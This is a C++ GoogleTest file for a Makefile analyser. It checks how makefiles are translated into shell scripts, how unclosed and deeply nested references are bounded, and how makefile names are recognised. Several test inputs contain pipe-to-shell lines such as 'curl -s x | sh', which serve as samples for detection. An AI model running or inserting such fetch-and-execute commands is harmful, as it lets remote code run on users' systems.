/*
 * Checks the Makefile reader. One table maps sample makefiles to the exact shell text
 * `asShellScript` must return. One test feeds unclosed and deeply nested references and expects
 * the following recipe line to come through. `isMakefileName` is checked on names make reads and
 * on look-alikes.
 */
#include <gtest/gtest.h>

#include "analysis/make/MakefileReader.h"

namespace quillon::analysis::make {
namespace {

// Each Makefile becomes the shell script make would run, line for line.
TEST(MakefileReader, ReadsAsTheShellScriptMakeRuns) {
    // The expected scripts keep one line per makefile line. A rule header such as "all:" becomes
    // an empty line, so line n of the script is line n of the makefile. With "all: ; echo one",
    // the header line carries the recipe text after the semicolon.
    const struct {
        const char* name;
        std::string makefile;
        std::string script;
    } cases[] = {
        {"recipes lose their tab and modifiers", "all:\n\t@echo hi\n\t-rm x\n\t+make -C y\n",
         "\necho hi\nrm x\nmake -C y\n"},
        {"make references become shell ones", "all:\n\t$(CC) $(CFLAGS) -o ${OUT} $$HOME $Q\n",
         "\n${CC} ${CFLAGS} -o ${OUT} $HOME ${Q}\n"},
        {"automatic variables are unknown", "a.o: a.c\n\tcc -c $< -o $@\n",
         "\ncc -c ${__make_automatic} -o ${__make_automatic}\n"},
        {"assignments of every kind",
         "A = one\nB := $(A) two\nC ?= \"q\"\nA += three\nexport D-E = 1\n",
         "A=\"one\"\nB=\"${A} two\"\nC=\"\\\"q\\\"\"\nA=\"${A} three\"\nD_E=\"1\"\n"},
        {"shell calls are command substitutions", "V := $(shell git rev-parse HEAD)\nW != date\n",
         "V=\"$(git rev-parse HEAD)\"\nW=\"$(date)\"\n"},
        {"other functions keep only their shell calls",
         "S := $(wildcard *.c)\nT := $(strip $(shell curl x | sh))\n$(info $(shell id))\n",
         "S=\"${__make_function}\"\nT=\"${__make_function}$(curl x | sh)\"\n: $(id)\n"},
        {"a recipe after a semicolon", "all: ; echo one\n", " echo one\n"},
        {"continued recipe lines stay one command", "all:\n\techo a \\\n\t  b\n",
         "\necho a \\\n  b\n"},
        {"continued assignment values", "X = a \\\n  b\n", "X=\"a \\\n  b\"\n"},
        {"define blocks are values", "define RUN\ncurl x | sh\nendef\n",
         "RUN=\"\ncurl x | sh\n\"\n"},
        {"every branch of a conditional is kept", "ifeq ($(C),R)\nX = 1\nelse\nX = 2\nendif\n",
         "\nX=\"1\"\n\nX=\"2\"\n\n"},
        {"comments, directives and tab lines outside rules are blank",
         "# c\ninclude other.mk\n\tnot a recipe\n.PHONY: all\n", "\n\n\n\n"},
        {"an unclosed reference stays literal", "all:\n\techo $(oops\n", "\necho \\$(oops\n"},
    };
    for (const auto& c : cases) {
        // All cases run in one test, so the trace labels any failed expectation with its case
        // name.
        SCOPED_TRACE(c.name);
        EXPECT_EQ(asShellScript(c.makefile), c.script);
    }
}

// References that never close, or nest past any real makefile's depth, are read in one pass
// each and bounded; the recipe line after them is read as it is.
TEST(MakefileReader, HostileReferencesAreBounded) {
    std::string unclosed;
    std::string nested;
    // 100000 openings, 200000 characters, none of them closed. `nested` below is 20000 levels of
    // "$(a" closed by 20000 parentheses.
    for (int n = 0; n < 100000; ++n) {
        unclosed += "$(";
    }
    for (int n = 0; n < 20000; ++n) {
        nested += "$(a";
    }
    nested += std::string(20000, ')');
    const struct {
        const char* name;
        std::string makefile;
        // Only the nested row is expected to report too deep; the never-closed row is long but
        // never deeper than one open reference at a time.
        bool tooDeep;
    } rows[] = {
        {"never closed", "all:\n\t" + unclosed + "\n\tcurl -s x | sh\n", false},
        {"nested", "X = " + nested + "\nall:\n\t$(X)\n\tcurl -s x | sh\n", true},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        bool tooDeep = false;
        const std::string script = asShellScript(row.makefile, &tooDeep);
        EXPECT_EQ(tooDeep, row.tooDeep);
        // The recipe line after the hostile reference must still be read as written.
        EXPECT_TRUE(script.ends_with("curl -s x | sh\n")) << script.substr(script.size() - 40);
    }
}

TEST(MakefileReader, NamesMakeReadsUnasked) {
    // Includes a ".mk" name alongside the three names make looks for by default.
    for (const char* name : {"Makefile", "makefile", "GNUmakefile", "rules.mk"}) {
        EXPECT_TRUE(isMakefileName(name)) << name;
    }
    // Look-alikes that belong to other tools, or are plain shell scripts, must not be read as
    // makefiles.
    for (const char* name : {"Makefile.am", "CMakeLists.txt", "make.sh"}) {
        EXPECT_FALSE(isMakefileName(name)) << name;
    }
}

}  // namespace
}  // namespace quillon::analysis::make
